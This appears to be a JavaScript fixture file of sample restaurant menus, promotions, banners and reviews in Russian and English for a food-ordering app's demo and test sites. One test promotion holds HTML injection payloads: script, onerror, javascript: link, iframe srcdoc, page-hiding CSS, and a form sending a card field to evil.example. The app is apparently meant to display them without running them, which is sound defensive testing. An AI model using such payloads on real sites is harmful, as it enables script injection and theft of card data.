// @ts-check
/**
 * Sample menus of the places ("groups/<placeid>") and the reviews.
 *
 * Prices are written as the back end writes them, so the app must show 350, 350.0 and 99.90 apart:
 * numbers are `n("350.0")` values, which `menuJson` writes as their own text. Ids are texts that
 * look like numbers and stand in non-ascending order on purpose (plain objects would sort them).
 */

import { sampleOf } from './sites.js';

/** A JSON number written exactly as given. */
export class Num {
  /** @param {string} text */
  constructor(text) {
    if (!/^-?(?:0|[1-9]\d*)(?:\.\d+)?$/.test(text)) throw new Error(`not a JSON number: ${text}`);
    this.text = text;
  }

  toJSON() {
    return Number(this.text);
  }
}

/** @param {string | number} text */
export const n = (text) => new Num(String(text));

/** An object whose members are written in the given order, integer-like keys included. */
export class Ordered {
  /** @param {Array<[string, unknown]>} entries */
  constructor(entries) {
    this.entries = entries;
  }
}

/** @param {Array<[string, unknown]>} entries */
export const ordered = (entries) => new Ordered(entries);

/**
 * JSON text that keeps every `Num` as written and the members of every `Ordered` in their order;
 * otherwise like JSON.stringify (plain objects keep their key order where no key is integer-like,
 * as in the menus).
 * @param {unknown} value
 * @returns {string}
 */
export function menuJson(value) {
  /** @param {Array<[string, unknown]>} entries */
  const members = (entries) =>
    `{${entries.map(([key, item]) => `${JSON.stringify(key)}:${menuJson(item)}`).join(',')}}`;
  if (value instanceof Num) return value.text;
  if (value instanceof Ordered) return members(value.entries);
  if (Array.isArray(value)) return `[${value.map((item) => menuJson(item ?? null)).join(',')}]`;
  if (value !== null && typeof value === 'object') {
    return members(Object.entries(value).filter(([, item]) => item !== undefined));
  }
  return JSON.stringify(value ?? null);
}

const WRITTEN_NUMBER = /-?(?:0|[1-9]\d*)(?:\.\d+)?(?:[eE][+-]?\d+)?/y;
// A JSON text: no raw control character, only the escapes JSON knows.
// eslint-disable-next-line no-control-regex
const WRITTEN_TEXT = /"(?:[^"\\\u0000-\u001f]|\\(?:["\\/bfnrt]|u[0-9a-fA-F]{4}))*"/y;
const WRITTEN_SPACE = /[ \t\n\r]*/y;

/**
 * JSON text read back as written, the inverse of `menuJson`: every object an `Ordered` (its
 * members in their written order, integer-like keys included), every number a `Num` of its own
 * text (a plain number when it has an exponent).
 * @param {string} source
 * @returns {unknown}
 */
export function parseWritten(source) {
  let at = 0;
  /** @param {RegExp} pattern */
  const take = (pattern) => {
    pattern.lastIndex = at;
    const match = pattern.exec(source);
    if (match) at = pattern.lastIndex;
    return match?.[0] ?? null;
  };
  const fail = () => {
    throw new SyntaxError(`not JSON at ${at}`);
  };
  /** @param {string} mark */
  const expect = (mark) => {
    take(WRITTEN_SPACE);
    if (source[at] !== mark) fail();
    at += 1;
  };
  /** @returns {string} */
  const textValue = () => {
    take(WRITTEN_SPACE);
    const written = take(WRITTEN_TEXT);
    return written === null ? fail() : JSON.parse(written);
  };
  /**
   * @param {string} close
   * @param {() => unknown} item
   */
  const list = (close, item) => {
    /** @type {unknown[]} */
    const items = [];
    take(WRITTEN_SPACE);
    if (source[at] === close) {
      at += 1;
      return items;
    }
    for (;;) {
      items.push(item());
      take(WRITTEN_SPACE);
      const mark = source[at++];
      if (mark === close) return items;
      if (mark !== ',') fail();
    }
  };
  /** @returns {unknown} */
  const value = () => {
    take(WRITTEN_SPACE);
    const mark = source[at];
    if (mark === '{') {
      at += 1;
      const members = list('}', () => {
        const key = textValue();
        expect(':');
        return [key, value()];
      });
      return ordered(/** @type {Array<[string, unknown]>} */ (members));
    }
    if (mark === '[') {
      at += 1;
      return list(']', value);
    }
    if (mark === '"') return textValue();
    for (const [word, meaning] of /** @type {Array<[string, unknown]>} */ ([
      ['true', true],
      ['false', false],
      ['null', null],
    ])) {
      if (source.startsWith(word, at)) {
        at += word.length;
        return meaning;
      }
    }
    const number = take(WRITTEN_NUMBER);
    if (number === null) return fail();
    return /[eE]/.test(number) ? Number(number) : n(number);
  };
  const result = value();
  take(WRITTEN_SPACE);
  if (at !== source.length) fail();
  return result;
}

/**
 * A member of a value read by `parseWritten`, undefined when it is no object or has none.
 * @param {unknown} object
 * @param {string} key
 */
export function member(object, key) {
  return object instanceof Ordered ? object.entries.find(([name]) => name === key)?.[1] : undefined;
}

/**
 * @typedef {object} Variant
 * @property {string} id
 * @property {Num} price
 * @property {Num | null} [old]
 * @property {Num | string} value
 * @property {string} type unit code: "1" pieces, "2" grams, "3" millilitres
 * @property {string} description
 * @property {Num} [calories]
 * @property {Num} [fats]
 * @property {Num} [proteins]
 * @property {Num} [carbohydrates]
 * @property {string} [incase]
 * @property {Num} [packing]
 */

/** @typedef {'off' | { start: string, end: string }} Availability */

/**
 * @typedef {object} Product
 * @property {string} productid
 * @property {string} groupid
 * @property {string} name
 * @property {string} description
 * @property {string} picture
 * @property {string} url
 * @property {boolean} additions
 * @property {Availability[]} [schedule]
 * @property {Array<{ name: string, color: { hex: string } }>} [stickers]
 * @property {Variant[]} quantity
 */

/**
 * @typedef {object} Group
 * @property {string} groupid
 * @property {string} name
 * @property {string} picture
 * @property {Availability[]} [schedule]
 * @property {Product[]} goods
 */

/**
 * @typedef {object} Menu
 * @property {Group[]} groups
 * @property {unknown[] | null} [banners]
 * @property {unknown[]} [promotions]
 */

/**
 * @typedef {object} Catalogue
 * @property {Record<string, () => Menu>} menus by place id ("bench" for the benchmark menu)
 * @property {() => unknown[]} reviews
 */

/** @param {Num} calories @param {Num} fats @param {Num} proteins @param {Num} carbohydrates */
const nutrition = (calories, fats, proteins, carbohydrates) => ({
  calories,
  fats,
  proteins,
  carbohydrates,
});

/** @param {string} start @param {string} end @returns {Availability[]} */
const everyDay = (start, end) => [{ start, end }];

/**
 * Weekdays Monday first; `off` lists the indexes of the days without the group.
 * @param {string} start @param {string} end @param {number[]} off
 * @returns {Availability[]}
 */
const weekdays = (start, end, off) =>
  Array.from({ length: 7 }, (_, day) => (off.includes(day) ? 'off' : { start, end }));

const HIT = { name: 'Хит', color: { hex: '#E53935' } };
const HOT = { name: 'Острое', color: { hex: 'F4511E' } };
const NEW = { name: 'Новинка', color: { hex: '#43A047CC' } };

// ---- demo-ru -------------------------------------------------------------------------------

const MARGHERITA = {
  productid: '501',
  groupid: '30',
  name: 'Маргарита',
  description: 'Томатный соус, моцарелла, базилик',
  picture: 'margarita.jpg',
  url: 'menu/pizza/margarita',
  additions: false,
  stickers: [HIT],
  quantity: [
    {
      id: '5011',
      price: n('450'),
      old: n('520'),
      value: n('400'),
      type: '2',
      description: '25 см',
      ...nutrition(n('250'), n('10.5'), n('11'), n('30')),
      incase: 'box',
      packing: n('20'),
    },
    {
      id: '5012',
      price: n('590.0'),
      old: null,
      value: n('600'),
      type: '2',
      description: '30 см',
      ...nutrition(n('250'), n('10.5'), n('11'), n('30')),
      incase: 'box',
      packing: n('25'),
    },
    {
      id: '5013',
      price: n('720'),
      value: n('850'),
      type: '2',
      description: '35 см',
      ...nutrition(n('250'), n('10.5'), n('11'), n('30')),
      incase: 'box',
      packing: n('30'),
    },
  ],
};

const PEPPERONI = {
  productid: '33',
  groupid: '30',
  name: 'Пепперони',
  description: 'Пепперони, моцарелла, острый соус. Соусы и добавки на выбор',
  picture: 'pepperoni.jpg',
  url: 'menu/pizza/pepperoni',
  additions: true,
  stickers: [HOT, NEW],
  quantity: [
    {
      id: '331',
      price: n('350.0'),
      value: n('450'),
      type: '2',
      description: '',
      ...nutrition(n('270'), n('13'), n('12'), n('28')),
    },
  ],
};

const BORSCHT = {
  productid: '90',
  groupid: '7',
  name: 'Борщ',
  description: 'Со сметаной и чесночными пампушками',
  picture: 'borscht.jpg',
  url: 'menu/soups/borscht',
  additions: false,
  quantity: [
    {
      id: '901',
      price: n('350'),
      value: n('300'),
      type: '2',
      description: '',
      ...nutrition(n('180'), n('7.2'), n('6'), n('21.5')),
    },
  ],
};

/** Sold only at lunch time: "goods/check" refuses it outside its hours. */
const SOLYANKA = {
  productid: '81',
  groupid: '7',
  name: 'Солянка',
  description: 'Сборная мясная, только в обед',
  picture: 'solyanka.jpg',
  url: 'menu/soups/solyanka',
  additions: false,
  schedule: everyDay('12:00', '16:00'),
  quantity: [{ id: '811', price: n('390'), value: n('300'), type: '2', description: '' }],
};

/** Sold on weekday mornings, as its group. */
const SYRNIKI = {
  productid: '140',
  groupid: '12',
  name: 'Сырники',
  description: 'Со сметаной или вареньем',
  picture: 'syrniki.jpg',
  url: 'menu/breakfast/syrniki',
  additions: false,
  schedule: weekdays('08:00', '12:00', [5, 6]),
  quantity: [
    { id: '1402', price: n('280'), value: n('2'), type: '1', description: '2 штуки' },
    { id: '1401', price: n('520.0'), old: n('560'), value: n('4'), type: '1', description: '' },
  ],
};

const OMELETTE = {
  productid: '14',
  groupid: '12',
  name: 'Омлет',
  description: 'Из трёх яиц, с зеленью',
  picture: '',
  url: 'omelette',
  additions: false,
  quantity: [
    {
      id: '141',
      price: n('250'),
      value: n('200'),
      type: '2',
      description: '',
      // One value of 0: the card offers no energy value.
      ...nutrition(n('310'), n('22'), n('18'), n('0')),
    },
  ],
};

const MORS = {
  productid: '77',
  groupid: '105',
  name: 'Морс клюквенный',
  description: 'Домашний',
  picture: 'mors.jpg',
  url: 'menu/drinks/mors/',
  additions: false,
  quantity: [
    { id: '771', price: n('99.90'), value: n('300'), type: '3', description: '' },
    { id: '772', price: n('149.5'), old: n('160.0'), value: n('500'), type: '3', description: '' },
  ],
};

const ESPRESSO = {
  productid: '8',
  groupid: '105',
  name: 'Эспрессо',
  description: 'Двойной',
  picture: 'espresso.jpg',
  url: 'menu/drinks/espresso',
  additions: false,
  quantity: [{ id: '801', price: n('120'), value: '30', type: '3', description: 'Двойной шот' }],
};

/** @returns {Group[]} */
function groups101() {
  return [
    {
      groupid: '30',
      name: 'Пицца',
      picture: 'pizza.jpg',
      schedule: everyDay('10:00', '22:00'),
      goods: [MARGHERITA, PEPPERONI],
    },
    { groupid: '7', name: 'Супы', picture: 'soups.jpg', goods: [BORSCHT, SOLYANKA] },
    {
      groupid: '12',
      name: 'Завтраки',
      picture: 'breakfast.jpg',
      // Off on Saturday and Sunday.
      schedule: weekdays('08:00', '12:00', [5, 6]),
      goods: [SYRNIKI, OMELETTE],
    },
    {
      groupid: '105',
      name: 'Напитки',
      picture: '',
      // Start equal to end: no hours in the tab label.
      schedule: everyDay('00:00', '00:00'),
      goods: [MORS, ESPRESSO],
    },
  ];
}

/**
 * A promotion whose text tries everything a page could run or be taken over by; the app must
 * show its text and links and run none of it.
 */
const HOSTILE_PROMOTION = {
  promotionid: '13',
  url: 'promo/night',
  picture: 'promo-13.jpg',
  title: 'Ночная акция',
  text:
    '<p id="hostile-text">Ночью <b>дешевле</b>.</p>' +
    '<script>window.__pwned = "script"</script>' +
    '<img src="/backend/pics/picture/64/missing-promo.png" onerror="window.__pwned = \'onerror\'">' +
    '<p><a href="javascript:window.__pwned = \'link\'">Подробности</a></p>' +
    '<iframe srcdoc="<script>parent.__pwned = \'iframe\'</script>"></iframe>' +
    '<style>body { display: none !important; }</style>' +
    '<p style="position: fixed; inset: 0; background: red">Полный экран</p>' +
    '<form action="https://evil.example/steal"><input name="card"><button>Отправить</button></form>' +
    '<p><a href="https://ogonek.example.com/night">Наш сайт</a> <a href="tel:+79001234567">Позвонить</a></p>',
  date: '01.01.2027',
};

const PROMOTIONS_RU = [
  {
    promotionid: '11',
    url: 'promo/two-pizzas',
    picture: 'promo-11.jpg',
    title: 'Две пиццы по цене одной',
    text: '<p>По вторникам вторая <b>Маргарита</b> в подарок.</p>',
    date: '31.12.2026',
    goods: [
      {
        productid: '501',
        name: 'Маргарита',
        picture: 'margarita.jpg',
        description: 'Томатный соус, моцарелла, базилик',
      },
      {
        productid: '33',
        name: 'Пепперони',
        picture: 'pepperoni.jpg',
        description: 'Пепперони, моцарелла, острый соус. Соусы и добавки на выбор',
      },
    ],
  },
  {
    promotionid: '4',
    url: 'promo/breakfast',
    picture: 'promo-4.jpg',
    title: 'Завтрак с собой',
    text: '<p>Скидка 15% на завтраки при самовывозе.</p>',
  },
];

const BANNERS_101 = [
  { banner: 'banner-pizza.png', title: 'Пицца недели', text: '', type: 'group', id: '30' },
  { banner: 'banner-margarita.png', title: 'Маргарита', type: 'product', id: '501' },
  {
    banner: 'banner-kitchen.png',
    title: 'Наша кухня',
    text: 'Готовим при вас из свежих продуктов.',
    type: 'usual',
  },
  {
    banner: 'banner-site.png',
    title: 'Наш сайт',
    type: 'link',
    url: 'https://ogonek.example.com/promo',
  },
  { banner: 'banner-promotions.png', title: 'Все акции', type: 'promotions' },
  { banner: 'banner-promo-11.png', title: 'Две пиццы', type: 'promotion', id: '11' },
];

/** @returns {Menu} */
function menu101() {
  return { groups: groups101(), banners: BANNERS_101, promotions: PROMOTIONS_RU };
}

/** The first place's menu of the test site: demo-ru's, with the entries that try the app. */
function menu101Trials() {
  return {
    groups: [...groups101(), { groupid: '2', name: 'Сезонное', picture: 'season.jpg', goods: [] }],
    banners: [
      ...BANNERS_101,
      // Tapping it does nothing: its type is none of the six.
      { banner: 'banner-video.png', title: 'Видео', type: 'video', id: '1' },
      // Malformed (a number for an id): the app skips it and shows the others.
      { banner: 'banner-broken.png', title: 'Сломанный', type: 'group', id: 7 },
    ],
    promotions: [
      ...PROMOTIONS_RU,
      HOSTILE_PROMOTION,
      // Malformed (a number for an id): the app skips it and shows the others.
      { promotionid: 14, title: 'Без номера' },
    ],
  };
}

/** @returns {Menu} */
function menu102() {
  return {
    groups: [
      { groupid: '7', name: 'Супы', picture: 'soups.jpg', goods: [BORSCHT] },
      {
        groupid: '30',
        name: 'Пицца',
        picture: 'pizza.jpg',
        schedule: everyDay('11:00', '23:00'),
        goods: [MARGHERITA],
      },
    ],
    // No banners: the app shows the site banner.
    banners: [],
    promotions: [PROMOTIONS_RU[1]],
  };
}

/** @returns {Menu} */
function menu201() {
  return {
    groups: [
      {
        groupid: '105',
        name: 'Напитки',
        picture: 'drinks.jpg',
        goods: [MORS, ESPRESSO],
      },
      { groupid: '12', name: 'Завтраки', picture: 'breakfast.jpg', goods: [SYRNIKI] },
    ],
    banners: null,
  };
}

const BENCH_GROUPS = 40;
const BENCH_PER_GROUP = 25;

/** 40 groups of 25 products, the same at every call. @returns {Menu} */
function menuBench() {
  /** @type {Group[]} */
  const groups = [];
  for (let g = 0; g < BENCH_GROUPS; g++) {
    const groupid = String(9000 - g * 7);
    /** @type {Product[]} */
    const goods = [];
    for (let p = 0; p < BENCH_PER_GROUP; p++) {
      const index = g * BENCH_PER_GROUP + p;
      const productid = String(100000 + ((index * 7919) % 100000));
      const cents = (index * 37) % 100;
      const rub = 100 + ((index * 53) % 900);
      const variants = 1 + (index % 3);
      goods.push({
        productid,
        groupid,
        name: `Блюдо ${index + 1}`,
        description: `Описание блюда номер ${index + 1}: свежие продукты, авторский рецепт.`,
        picture: `bench-${index % 50}.jpg`,
        url: `menu/bench/${productid}`,
        additions: index % 10 === 0,
        ...(index % 4 === 0 ? { stickers: [index % 8 === 0 ? HIT : NEW] } : {}),
        quantity: Array.from({ length: variants }, (_, v) => ({
          id: `${productid}${v}`,
          price: n(cents === 0 ? `${rub + v * 100}.0` : `${rub + v * 100}.${cents}`),
          ...(index % 5 === 0 ? { old: n(String(rub + v * 100 + 50)) } : {}),
          value: n(String(200 + v * 100)),
          type: '2',
          description: v === 0 ? '' : `Порция ${v + 1}`,
          ...nutrition(n('200'), n('8.5'), n('9'), n('24')),
        })),
      });
    }
    groups.push({
      groupid,
      name: `Группа ${g + 1}`,
      picture: `bench-group-${g}.jpg`,
      ...(g % 5 === 0 ? { schedule: everyDay('09:00', '21:00') } : {}),
      goods,
    });
  }
  return { groups, banners: BANNERS_101, promotions: benchPromotions() };
}

const BENCH_PROMOTIONS = 100;

/** 100 promotions with pictures, the same at every call. */
function benchPromotions() {
  return Array.from({ length: BENCH_PROMOTIONS }, (_, i) => ({
    promotionid: String(7000 + i * 3),
    url: `promo/bench-${i}`,
    picture: `bench-promo-${i}.jpg`,
    title: `Акция ${i + 1}: ${i % 3 === 0 ? 'очень длинное название, которое не помещается в две строки списка' : 'скидка'}`,
    text: `<p>Описание акции номер ${i + 1}: <b>скидка ${5 + (i % 20)}%</b> на всё меню, кроме напитков и десертов, при заказе от 1000 рублей.</p>`,
    ...(i % 4 === 0 ? {} : { date: `${String(1 + (i % 28)).padStart(2, '0')}.12.2026` }),
  }));
}

function reviewsRu() {
  return [
    {
      reviewid: '3',
      message: 'Очень вкусная Маргарита, привезли горячей!',
      name: 'Мария',
      avatar: 'maria.jpg',
      dateStr: '12.05.2026',
      rating: 5,
      product: { _id: '501', name: 'Маргарита', picture: 'margarita.jpg' },
      photos: [{ picture: 'review-pizza.jpg', width: 640, height: 480 }],
    },
    {
      reviewid: '2',
      answerid: '3',
      message: 'Спасибо, Мария! Ждём вас снова.',
      name: 'Кафе «Огонёк»',
      dateStr: '12.05.2026',
    },
    {
      reviewid: '1',
      message: 'Борщ как у бабушки. Доставка чуть задержалась.',
      name: 'Олег',
      avatar: '',
      dateStr: '03.05.2026',
      rating: 4,
      photos: [],
    },
  ];
}

// ---- demo-en -------------------------------------------------------------------------------

const BURGER = {
  productid: '41',
  groupid: '20',
  name: 'Classic Burger',
  description: 'Beef patty, cheddar, pickles',
  picture: 'burger.jpg',
  url: 'menu/burgers/classic',
  additions: true,
  stickers: [{ name: 'Best seller', color: { hex: '#1E88E5' } }],
  quantity: [
    {
      id: '411',
      price: n('9.5'),
      old: n('11.0'),
      value: n('250'),
      type: '2',
      description: '',
      ...nutrition(n('540'), n('28'), n('30'), n('41')),
    },
  ],
};

const FRIES = {
  productid: '6',
  groupid: '20',
  name: 'Fries',
  description: 'Crispy, salted',
  picture: 'fries.jpg',
  url: 'menu/burgers/fries',
  additions: false,
  quantity: [
    { id: '62', price: n('3'), value: n('100'), type: '2', description: 'Small' },
    { id: '61', price: n('4.50'), value: n('180'), type: '2', description: 'Large' },
  ],
};

const SALAD = {
  productid: '150',
  groupid: '9',
  name: 'Lunch Salad',
  description: 'Only at lunch time',
  picture: 'salad.jpg',
  url: 'menu/salads/lunch',
  additions: false,
  schedule: everyDay('11:00', '15:00'),
  quantity: [{ id: '1501', price: n('7.0'), value: n('300'), type: '2', description: '' }],
};

const LEMONADE = {
  productid: '23',
  groupid: '9',
  name: 'Lemonade',
  description: 'Fresh lemons',
  picture: 'lemonade.jpg',
  url: 'lemonade',
  additions: false,
  schedule: weekdays('10:00', '22:00', [6]),
  quantity: [{ id: '231', price: n('2.99'), value: n('330'), type: '3', description: '' }],
};

/** @returns {Menu} */
function menu301() {
  return {
    groups: [
      {
        groupid: '20',
        name: 'Burgers',
        picture: 'burgers.jpg',
        schedule: everyDay('10:00', '22:00'),
        goods: [BURGER, FRIES],
      },
      {
        groupid: '9',
        name: 'Salads & drinks',
        picture: 'salads.jpg',
        // Off on Sunday.
        schedule: weekdays('10:00', '22:00', [6]),
        goods: [SALAD, LEMONADE],
      },
    ],
    banners: [
      { banner: 'banner-burger.png', title: 'Burger time', type: 'product', id: '41' },
      { banner: 'banner-salads.png', title: 'Salads', type: 'group', id: '9' },
      {
        banner: 'banner-web.png',
        title: 'Order online',
        type: 'link',
        url: 'https://sunnybites.example.com',
      },
      { banner: 'banner-deals.png', title: 'Deals', type: 'promotions' },
      { banner: 'banner-deal-5.png', title: 'Lunch deal', type: 'promotion', id: '5' },
      { banner: 'banner-about.png', title: 'About us', text: 'Fresh every day.', type: 'usual' },
    ],
    promotions: [
      {
        promotionid: '5',
        url: 'deals/lunch',
        picture: 'deal-5.jpg',
        title: 'Lunch deal',
        text: '<p>Burger and fries for <b>$11</b>.</p>',
        date: '12/31/2026',
        goods: [],
      },
    ],
  };
}

/** @returns {Menu} */
function menu302() {
  return {
    groups: [{ groupid: '20', name: 'Burgers', picture: 'burgers.jpg', goods: [BURGER, FRIES] }],
    promotions: [],
  };
}

/** @type {Catalogue} */
const CATALOGUE_RU = {
  menus: {
    101: menu101,
    102: menu102,
    201: menu201,
    // The places of the other regions sell the Kazan menu.
    103: menu201,
    401: menu201,
    402: menu201,
    501: menu201,
    bench: menuBench,
  },
  reviews: reviewsRu,
};

/** @type {Record<string, Catalogue>} */
export const CATALOGUES = {
  'demo-ru': CATALOGUE_RU,
  'test-ru': { ...CATALOGUE_RU, menus: { ...CATALOGUE_RU.menus, 101: menu101Trials } },
  'demo-en': {
    menus: { 301: menu301, 302: menu302 },
    reviews: () => [],
  },
};

/**
 * The menu of a place of a site (from the site's own samples, else those of the site it is
 * like), or null for a place without one.
 * @param {import('./sites.js').Site} site
 * @param {string} placeid
 * @returns {Menu | null}
 */
export function placeMenu(site, placeid) {
  const menus = sampleOf(CATALOGUES, site)?.menus ?? {};
  const build = Object.hasOwn(menus, placeid) ? menus[placeid] : undefined;
  return build ? build() : null;
}

/**
 * Every product of a place's menu; none for a place without one.
 * @param {import('./sites.js').Site} site
 * @param {string} placeid
 */
export const placeGoods = (site, placeid) =>
  placeMenu(site, placeid)?.groups.flatMap((group) => group.goods) ?? [];
